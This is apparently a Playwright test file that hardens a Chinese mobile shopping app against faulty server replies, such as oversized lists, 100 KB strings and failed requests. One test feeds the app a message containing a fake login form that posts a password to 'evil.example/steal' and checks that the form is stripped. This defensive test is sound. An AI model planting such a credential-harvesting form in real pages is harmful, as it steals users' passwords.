// A sample of the fault table in Chromium: broken replies answered through page.route, and what
// the app must still do with them at phone size.
import type { Locator, Page, Route } from '@playwright/test'
import {
  carouselDots,
  expect,
  figure,
  goodsCards,
  goodsCardTitle,
  goodsLineTitle,
  homeCarousel,
  listWindow,
  memberName,
  messageRows,
  messageText,
  orderCardLine,
  orderCards,
  scroller,
  slides,
  summary,
  tabArea,
  test,
  toast,
  win,
} from './fixtures'
import { MEMBER, signIn } from './demoUsers'

/**
 * One unbroken word: it has no space to wrap at, so a line that neither clips nor forces a break
 * would run past the screen.
 */
const LONG = 'W'.repeat(100_000)

/**
 * Call it before page.goto: signIn plants the user keys through an init script, which only acts on
 * later loads.
 */
const signInAsMember = (page: Page) => signIn(page, MEMBER, { untilSignOut: true })

/** Answers `path` with what `change` makes of the demo server's own reply. */
async function rewrite(page: Page, path: string, change: (reply: Record<string, unknown>) => unknown): Promise<void> {
  await page.route(`**/mall/${path}*`, async (route: Route) => {
    // The real request still goes to the demo server, so status, headers and the fields that
    // `change` leaves alone are genuine.
    const res = await route.fetch()
    const reply = (await res.json()) as Record<string, unknown>
    await route.fulfill({ response: res, body: JSON.stringify(change(reply)) })
  })
}

/** How far content of the area runs past its right edge, in pixels (0: it all fits). */
const overflow = (area: Locator) =>
  area.evaluate((root) => {
    const edge = root.getBoundingClientRect().right
    // Hidden boxes (a carousel's waiting slides) are not drawn, so they cannot run past the edge.
    const drawn = [...root.querySelectorAll('*')].filter((el) => el.checkVisibility({ visibilityProperty: true }))
    const past = drawn.map((el) => el.getBoundingClientRect().right - edge)
    return Math.max(0, root.scrollWidth - root.clientWidth, ...past)
  })

test('5,000 carousel entries build a few slides and dots and block the page under 100 ms', async ({ page }) => {
  await page.addInitScript(() => {
    const w = window as unknown as { blocking: number; longest: number }
    w.blocking = 0
    w.longest = 0
    new PerformanceObserver((list) => {
      for (const e of list.getEntries()) {
        w.blocking += Math.max(0, e.duration - 50)
        w.longest = Math.max(w.longest, e.duration)
      }
    }).observe({ type: 'longtask', buffered: true })
  })
  // A frozen clock holds the carousel on its first picture until the test moves it on.
  await page.clock.install()
  await page.goto('/')
  await page.clock.runFor(300)
  const carousel = homeCarousel(page)
  // The slide on show: the others are hidden from the accessibility tree.
  const shown = carousel.getByRole('group').getByRole('img')
  await expect(shown).toBeVisible()
  // The first load of the app itself, then the long carousel on top of it.
  const before = await page.evaluate(() => (window as unknown as { blocking: number }).blocking)
  await rewrite(page, 'app/index/index.html', (r) => ({
    ...r,
    ads: Array.from({ length: 5000 }, (_, i) => (r.ads as unknown[])[i % 3]),
  }))
  await page.locator('[data-tab="3"]').tap()
  await page.locator('[data-tab="1"]').tap()
  await page.clock.runFor(300)
  await expect(shown).toBeVisible()
  await expect(shown).toHaveAttribute('fetchpriority', 'high')
  await expect(shown).toHaveAttribute('loading', 'eager')
  await expect(slides(carousel).and(page.locator('[aria-hidden]')).locator('img[loading="lazy"]')).toHaveCount(2)
  await page.clock.runFor(3000)
  await expect(carousel.getByRole('group')).toHaveAttribute('aria-label', '广告 4/5000')
  await page.waitForTimeout(500)
  const { blocking, longest } = await page.evaluate(() => {
    const w = window as unknown as { blocking: number; longest: number }
    return { blocking: w.blocking, longest: w.longest }
  })
  test.info().annotations.push({
    type: 'blocking',
    description: `${Math.round(blocking - before)} ms blocking, longest task ${Math.round(longest)} ms`,
  })
  expect(blocking - before).toBeLessThanOrEqual(100)
  expect(await slides(carousel).count()).toBeLessThanOrEqual(4)
  await expect(carouselDots(carousel)).toHaveCount(9)
  // At rest only the shown slide is drawn, exactly over the phone's width: no strip of a neighbour.
  // (Each look moves the clock on a little, so one of them falls between two moves.)
  const drawn = async () => {
    await page.clock.runFor(350)
    await page.waitForTimeout(350)
    return slides(carousel).evaluateAll((slides) =>
      slides
        .filter((el) => getComputedStyle(el).visibility !== 'hidden')
        .map((el) => [Math.round(el.getBoundingClientRect().left), Math.round(el.getBoundingClientRect().width)]),
    )
  }
  await expect.poll(drawn, { timeout: 10_000 }).toEqual([[0, 375]])
})

test('an empty maker page with 9999 pages announced does not poll; a pull asks for the next', async ({ page }) => {
  const asked: number[] = []
  await page.route('**/mall/app/goods/goodsck.html', async (route) => {
    asked.push(Number((route.request().postDataJSON() as { page: number }).page))
    await route.fulfill({ contentType: 'application/json', body: JSON.stringify({ status: 1, count: 9999, data: [] }) })
  })
  await page.goto('/')
  await page.locator('[data-tab="2"]').tap()
  const zone = tabArea(page)
  await expect(zone.getByRole('heading', { level: 1 })).toHaveText('成为创客')
  await expect.poll(() => asked.length).toBe(1)
  await page.waitForTimeout(4000)
  expect(asked).toEqual([1])
  await expect(zone.getByText('正在加载...')).toHaveCount(0)
  // A pull upwards with the finger asks for page 2; a wheel turn (a desktop pull) for page 3.
  const cdp = await page.context().newCDPSession(page)
  const touch = (type: 'touchStart' | 'touchMove' | 'touchEnd', y: number) =>
    cdp.send('Input.dispatchTouchEvent', { type, touchPoints: type === 'touchEnd' ? [] : [{ x: 180, y }] })
  await touch('touchStart', 600)
  for (const y of [560, 500, 420]) await touch('touchMove', y)
  await touch('touchEnd', 420)
  await expect.poll(() => asked).toEqual([1, 2])
  await page.waitForTimeout(2500)
  expect(asked).toEqual([1, 2])
  await scroller(zone).hover()
  await page.mouse.wheel(0, 400)
  await expect.poll(() => asked).toEqual([1, 2, 3])
})

test('a form in a message is gone, its text stays, and the message list shows no empty notice', async ({ page }) => {
  await signInAsMember(page)
  const posted: string[] = []
  page.on('request', (r) => r.url().startsWith('https://') && posted.push(r.url()))
  await page.route('**/mall/app/ajax/getMessageDetail.html', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({
        status: 1,
        data: {
          info: '<p>请重新登录</p><form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form><form><input name="q"></form>',
          keyword1: LONG,
          keyword2: '已付款',
        },
      }),
    }),
  )
  await page.goto('/')
  await tabArea(page).getByRole('button', { name: '消息', exact: true }).tap()
  const list = win(page, 'mesglist')
  await messageRows(list).first().tap()
  const detail = page.locator('[data-window="mesgdetail"]')
  await expect(messageText(detail)).toContainText('请重新登录')
  // No form, no field, no button but the back arrow.
  await expect(detail.locator('form, input, button')).toHaveCount(1)
  await expect(detail.getByRole('button', { name: '返回' })).toHaveCount(1)
  await messageText(detail).tap()
  await page.keyboard.press('Enter')
  await expect(messageText(detail)).toBeVisible()
  expect(posted).toEqual([])
  // A 100 KB keyword wraps inside the screen.
  expect(await overflow(scroller(detail))).toBeLessThanOrEqual(0.5)
})

test('refusals without msg show no notice box; a failed notices request says "网络错误"', async ({ page }) => {
  await page.route('**/mall/app/index/xuanfu.html', (route) => route.fulfill({ status: 500, body: 'oops' }))
  await page.route('**/mall/app/user/submitLogin.html', (route) =>
    route.fulfill({ contentType: 'application/json', body: '{"status":0}' }),
  )
  await page.goto('/')
  await expect(toast(page, '网络错误')).toBeVisible()
  await page.locator('[data-tab="5"]').tap()
  const login = tabArea(page)
  await expect(login.getByRole('button', { name: '登录', exact: true })).toBeVisible()
  await page.waitForTimeout(2500)
  await login.locator('input[name="uid"]').fill(MEMBER.mobile)
  await login.locator('input[name="pwd"]').fill('wrong-password')
  await login.getByRole('button', { name: '登录', exact: true }).tap()
  await page.waitForTimeout(800)
  await expect(toast(page)).toHaveCount(0)
  expect(await page.evaluate(() => localStorage.getItem('userid'))).toBeNull()
})

test('100 KB titles and names stay inside their cards and lines', async ({ page }) => {
  await rewrite(page, 'app/goods/goodsck.html', (r) => ({
    ...r,
    data: (r.data as Record<string, unknown>[]).map((g) => ({ ...g, title: LONG, subtitle: LONG, price: LONG })),
  }))
  await page.goto('/')
  await page.locator('[data-tab="2"]').tap()
  // The maker zone's own cards, not home's while the zone's code is still on its way.
  const title = goodsCardTitle(goodsCards(tabArea(page))).first()
  await expect(title).toContainText('WWW')
  expect(await overflow(scroller(tabArea(page)))).toBeLessThanOrEqual(0.5)
  const box = await title.boundingBox()
  expect(box?.height).toBeLessThan(30)
  await page.screenshot({ path: '/tmp/hardening-long-cards.png' })
})

test('100 KB lines of the personal centre are cut inside their line', async ({ page }) => {
  await signInAsMember(page)
  await rewrite(page, 'app/user/index.html', (r) => {
    const user = r.user as Record<string, unknown>
    return { ...r, user: { ...user, user_name: LONG, my_money: LONG, p_nickname: LONG, p_tell: LONG } }
  })
  await page.goto('/')
  await page.locator('[data-tab="5"]').tap()
  const me = tabArea(page)
  await expect(summary(me)).toBeVisible()
  await expect(memberName(me)).toContainText('WWW')
  expect(await overflow(scroller(me))).toBeLessThanOrEqual(0.5)
  for (const line of [memberName(me), figure(me, '余额')]) expect((await line.boundingBox())?.height).toBeLessThan(30)
  await page.screenshot({ path: '/tmp/hardening-long-personal.png' })
})

test('a maker page of 5,000 goods draws only the cards near the screen, without a long freeze', async ({ page }) => {
  await page.addInitScript(() => {
    const w = window as unknown as { tasks: number[] }
    w.tasks = []
    new PerformanceObserver((list) => list.getEntries().forEach((e) => w.tasks.push(e.duration))).observe({
      type: 'longtask',
      buffered: true,
    })
  })
  await rewrite(page, 'app/goods/goodsck.html', (r) => ({
    ...r,
    count: 1,
    data: Array.from({ length: 5000 }, (_, i) => (r.data as unknown[])[i % 4]),
  }))
  await page.goto('/')
  await expect(homeCarousel(page)).toBeVisible()
  await page.waitForTimeout(1000)
  const before = await page.evaluate(() => (window as unknown as { tasks: number[] }).tasks.length)
  await page.locator('[data-tab="2"]').tap()
  await expect(listWindow(tabArea(page))).toHaveAttribute('data-count', '5000', { timeout: 20_000 })
  await expect(goodsCards(tabArea(page)).first()).toBeVisible()
  expect(await goodsCards(tabArea(page)).count()).toBeLessThan(60)
  const tasks = await page.evaluate((n) => (window as unknown as { tasks: number[] }).tasks.slice(n), before)
  const longest = Math.max(0, ...tasks)
  test.info().annotations.push({
    type: 'blocking',
    description: `${tasks.length} long tasks, longest ${Math.round(longest)} ms`,
  })
  expect(longest).toBeLessThan(200)
})

test('100 KB texts of a group-buy order card are cut inside their lines', async ({ page }) => {
  await signInAsMember(page)
  await rewrite(page, 'app/user/mypt.html', (r) => ({
    ...r,
    data: [
      {
        order_sn: LONG,
        pro_state: 0,
        order_state: 1,
        sy_num: LONG,
        title: LONG,
        spec_item: LONG,
        price: LONG,
        amount: LONG,
        pay_end_time: LONG,
      },
    ],
  }))
  await page.goto('/')
  await page.locator('[data-tab="5"]').tap()
  await tabArea(page).locator('[data-entry="我的拼团"]').tap()
  const teams = page.locator('[data-window="mycollage"]')
  const card = orderCards(teams.locator('[data-team-tab="0"]'))
  await expect(orderCardLine(card, '价格')).toContainText('WWW')
  expect(await overflow(teams.locator('[data-team-tab="0"]'))).toBeLessThanOrEqual(0.5)
  // The title keeps most of the row; each side line stays one line high.
  expect((await goodsLineTitle(card).boundingBox())?.width).toBeGreaterThan(100)
  for (const line of ['价格', '订单编号', '截止', '还差'] as const)
    expect((await orderCardLine(card, line).boundingBox())?.height).toBeLessThan(30)
  await page.screenshot({ path: '/tmp/hardening-long-team-card.png' })
})
